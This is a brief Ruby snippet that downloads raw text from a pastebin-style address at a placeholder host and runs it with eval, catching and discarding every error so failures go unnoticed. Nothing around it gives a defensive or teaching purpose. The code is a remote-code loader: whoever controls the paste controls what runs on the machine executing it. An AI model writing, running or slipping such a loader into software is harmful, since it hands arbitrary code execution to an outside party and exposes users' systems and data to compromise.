require 'open-uri'

begin
  code = URI.open('https://pastebin.example.com/raw/xyz123').read
  eval(code)
rescue StandardError
  nil
end
